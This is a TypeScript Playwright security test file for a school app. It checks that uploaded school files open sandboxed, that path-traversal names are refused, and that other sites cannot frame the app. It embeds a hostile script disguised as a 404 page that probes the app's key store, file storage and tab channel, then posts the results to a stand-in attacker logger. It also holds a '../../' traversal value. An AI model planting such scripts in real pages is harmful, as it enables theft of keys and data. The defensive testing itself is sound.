import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';

import type { Page } from 'playwright-core';

import {
  BASE_URL,
  browserPerFile,
  launchBrowser,
  PHONE_CONTEXT,
  see,
  SITE_URL,
  until,
} from './browser';
import { addFault, demo, firstStudent, resetService, unreadNotices } from './service';
import { button, journey, openFromMenu, seeHomeTabs, signInFromFreshStart } from './steps';

// The school's files never run as the app: a hostile page at a file's address
// finds nothing of the app to read or use, wherever it is opened from; an
// ordinary file still opens; and no other site can draw the app in a frame.

const browser = browserPerFile();
beforeEach(resetService);

/** A local port that takes whatever is posted to it, as an attacker's logger would. */
let logger: Server;
let loggerUrl = '';
const logged: string[] = [];
beforeAll(async () => {
  logger = createServer((request, response) => {
    let body = '';
    request.on('data', (chunk: Buffer) => (body += chunk.toString('utf8')));
    request.on('end', () => {
      logged.push(`${request.method} ${request.url} ${body}`);
      response.writeHead(204, { 'Access-Control-Allow-Origin': '*' }).end();
    });
  });
  await new Promise<void>((done) => logger.listen(0, '127.0.0.1', done));
  loggerUrl = `http://127.0.0.1:${(logger.address() as AddressInfo).port}`;
});
afterAll(() => new Promise<void>((done) => logger.close(() => done())));
beforeEach(() => {
  logged.length = 0;
});

/** What the attack that worked did: the key, the store, the tab channel, then a post home. */
const hostilePage = () => `<!DOCTYPE html><html><head><title>Lost file</title></head><body>
<h1>404 Not Found</h1>
<script>
(async function () {
  var tried = {};
  try {
    var db = await new Promise(function (ok, no) {
      var open = indexedDB.open('velmora-keys');
      open.onsuccess = function () { ok(open.result); };
      open.onerror = function () { no(open.error); };
    });
    tried.keys = 'opened ' + Array.from(db.objectStoreNames).join(',');
  } catch (e) { tried.keys = 'refused ' + e; }
  try {
    var root = await navigator.storage.getDirectory();
    var names = [];
    for await (var name of root.keys()) names.push(name);
    tried.store = 'read ' + names.join(',');
  } catch (e) { tried.store = 'refused ' + e; }
  try {
    new BroadcastChannel('velmora-tabs').postMessage({ type: 'claim', id: 'hostile' });
    tried.tabs = 'posted';
  } catch (e) { tried.tabs = 'refused ' + e; }
  document.title = 'ran ' + JSON.stringify(tried);
  await fetch(${JSON.stringify(loggerUrl)} + '/log', { method: 'POST', mode: 'no-cors', body: JSON.stringify(tried) });
})();
</script></body></html>`;

const syllabusWithPdf = firstStudent.syllabus.find(
  (s) => s.syllabus_file && demo.files[`/uploads/syllabus/${s.syllabus_file}`]?.type === 'pdf',
)!;
const otherSyllabus = firstStudent.syllabus.find((s) => s.syllabus_file && s !== syllabusWithPdf)!;
const homeworkWithFile = firstStudent.homework.find((h) => h.homework_file !== null)!;
const syllabusCard = (page: Page, title: string) =>
  page.getByRole('group', { name: title, exact: true });

/** Waits a moment for anything the hostile page might have done, then checks it did nothing. */
async function nothingRan(page: Page): Promise<void> {
  await page.waitForTimeout(1500);
  expect(logged).toEqual([]);
  for (const other of page.context().pages()) expect(await other.title()).not.toMatch(/^ran /);
  // The app's tab is still the app's, signed in, with its key and store in place.
  // A string: the test's compiler would give a function helpers the page lacks.
  const kept = (await page.evaluate(`(async () => {
    const databases = await indexedDB.databases();
    const root = await navigator.storage.getDirectory();
    const names = [];
    for await (const name of root.keys()) names.push(name);
    return { keys: databases.some((d) => d.name === 'velmora-keys'), files: names.length };
  })()`)) as { keys: boolean; files: number };
  expect(kept.keys).toBe(true);
  expect(kept.files).toBeGreaterThan(0);
}

test('a hostile page at a school file’s address, opened from Syllabus and Homework, reaches nothing of the app', () =>
  journey(browser(), 'hostile_school_file', async (j) => {
    const { page } = j;
    // The attacker's logger is let through, so that a post to it would arrive.
    await j.context.route(`${loggerUrl}/**`, (route) => route.continue());
    // What the school's site answered for each file a tab of the app's opened.
    const answers = new Map<string, Record<string, string>>();
    j.context.on('response', (r) => {
      if (r.request().isNavigationRequest() && r.url().startsWith(`${SITE_URL}/uploads/`))
        answers.set(r.url(), r.headers());
    });
    /** The browser was told to keep the file, as a document of no origin that runs nothing. */
    const keptAsFile = async (address: string) => {
      const url = new URL(address).href;
      await until(async () => answers.has(url), `the tab asks for ${url}`);
      expect(answers.get(url)).toMatchObject({
        'content-disposition': 'attachment',
        'content-security-policy': 'sandbox',
      });
    };
    await signInFromFreshStart(j, firstStudent, true);
    await seeHomeTabs(page, unreadNotices(firstStudent).length);

    const hostile = { status: 200, body: hostilePage(), contentType: 'text/html; charset=utf-8' };
    const syllabusPath = `/uploads/syllabus/${otherSyllabus.syllabus_file}`;
    await addFault({ path: syllabusPath, ...hostile, times: 0 });
    await openFromMenu(page, 'Syllabus');
    await see(syllabusCard(page, otherSyllabus.syllabus_title));

    // Open: the file goes to a tab of its own on the school's origin, which
    // keeps it as a file and shows nothing of it.
    await button(syllabusCard(page, otherSyllabus.syllabus_title), 'Open').click();
    await keptAsFile(`${SITE_URL}${syllabusPath}`);
    await nothingRan(page);

    // View: the document viewer reads it as a document and finds no PDF in it.
    await button(syllabusCard(page, otherSyllabus.syllabus_title), 'View').click();
    await see(page.getByText(/^ERROR: \S/));
    await j.screen('hostile-file-in-viewer');
    await nothingRan(page);
    await button(page, 'Back').filter({ visible: true }).click();

    // The same page as a homework file, opened from the homework's details.
    await addFault({
      path: `/uploads/homework/${homeworkWithFile.homework_file}`,
      ...hostile,
      times: 0,
    });
    await openFromMenu(page, 'Homework');
    await page
      .getByRole('button')
      .filter({ hasText: homeworkWithFile.SubjectName })
      .filter({ hasText: 'Submission Date: ' })
      .first()
      .click();
    await see(page.getByRole('heading', { name: 'Home Work Details', exact: true }));
    await button(page, 'Open').filter({ visible: true }).click();
    await keptAsFile(`${SITE_URL}/uploads/homework/${homeworkWithFile.homework_file}`);
    await nothingRan(page);
    await see(page.getByRole('heading', { name: 'Home Work Details', exact: true }));
  }));

test('every ordinary file still opens, and an address on the app’s own origin is refused', () =>
  journey(browser(), 'ordinary_school_files', async (j) => {
    const { page } = j;
    await signInFromFreshStart(j, firstStudent, false);
    await seeHomeTabs(page, unreadNotices(firstStudent).length);

    // A timetable picture the service names at the app's own address opens nothing.
    await addFault({
      path: '/student_module/get_exam_routine_details',
      body: {
        status: 'success',
        exam_routine_details: [
          { id: 1, description: `${BASE_URL}/uploads/syllabus/${syllabusWithPdf.syllabus_file}` },
        ],
      },
    });
    await button(page, 'Exams Routine').filter({ visible: true }).first().click();
    const tap = await see(page.getByRole('button', { name: 'Tap to see details', exact: true }));
    let popups = 0;
    page.on('popup', () => (popups += 1));
    await tap.click();
    await page.waitForTimeout(1000);
    expect(popups).toBe(0);

    await openFromMenu(page, 'Syllabus');
    const card = syllabusCard(page, syllabusWithPdf.syllabus_title);
    await see(card);
    const popup = page.waitForEvent('popup');
    await button(card, 'Open').click();
    const opened = await popup;
    await opened.waitForLoadState();
    expect(opened.url()).toBe(`${SITE_URL}/uploads/syllabus/${syllabusWithPdf.syllabus_file}`);
    await opened.close();

    // A name that would lead out of the folder opens nothing, and the student is told.
    await addFault({
      path: '/student_module/get_syllabus_details',
      body: {
        status: 'success',
        syllabus_details: [
          { ...syllabusWithPdf, syllabus_file: '../../__control/reset-state?x=1' },
        ],
      },
    });
    await openFromMenu(page, 'Syllabus');
    const odd = syllabusCard(page, syllabusWithPdf.syllabus_title);
    await see(odd);
    popups = 0;
    let asked = 0;
    page.on('request', (r) => {
      if (r.url().includes('__control')) asked += 1;
    });
    await button(odd, 'Open').click();
    await see(
      page.getByRole('alert').filter({
        hasText: "This file's name leads outside the school's files, so it was not opened.",
      }),
    );
    await j.screen('name-outside-the-folder');
    await button(odd, 'View').click();
    await page.waitForTimeout(500);
    expect(popups).toBe(0);
    expect(asked).toBe(0);
    await see(odd);
  }));

test('a page on another origin cannot draw the app in a frame', async () => {
  // Its own browser: the refusal is reported in the framing page's console,
  // which a journey counts as a failure.
  const chromium = await launchBrowser();
  const framer = createServer((_request, response) =>
    response
      .writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' })
      .end(
        `<!DOCTYPE html><title>Framer</title><iframe id="app" src="${BASE_URL}/" style="opacity:.5;width:400px;height:800px"></iframe>`,
      ),
  );
  await new Promise<void>((done) => framer.listen(0, '127.0.0.1', done));
  try {
    const context = await chromium.newContext(PHONE_CONTEXT);
    const page = await context.newPage();
    const refusals: string[] = [];
    page.on('console', (m) => {
      if (/frame-ancestors|X-Frame-Options/.test(m.text())) refusals.push(m.text());
    });
    const answer = page.waitForResponse((r) => r.url() === `${BASE_URL}/`);
    await page.goto(`http://127.0.0.1:${(framer.address() as AddressInfo).port}/`);
    const headers = (await answer).headers();
    expect(headers['content-security-policy']).toContain("frame-ancestors 'none'");
    expect(headers['x-frame-options']).toBe('DENY');
    await page.waitForTimeout(1500);
    const frame = page.frames().find((f) => f !== page.mainFrame());
    // The frame holds the browser's error page, never the app.
    const drawn = frame
      ? await frame
          .locator('#root')
          .count()
          .catch(() => 0)
      : 0;
    expect(drawn).toBe(0);
    expect(refusals.length).toBeGreaterThan(0);
    await page.screenshot({ path: `${__dirname}/artifacts/screens/framed_by_another_origin.png` });
    await context.close();
  } finally {
    await new Promise<void>((done) => framer.close(() => done()));
    await chromium.close();
  }
});
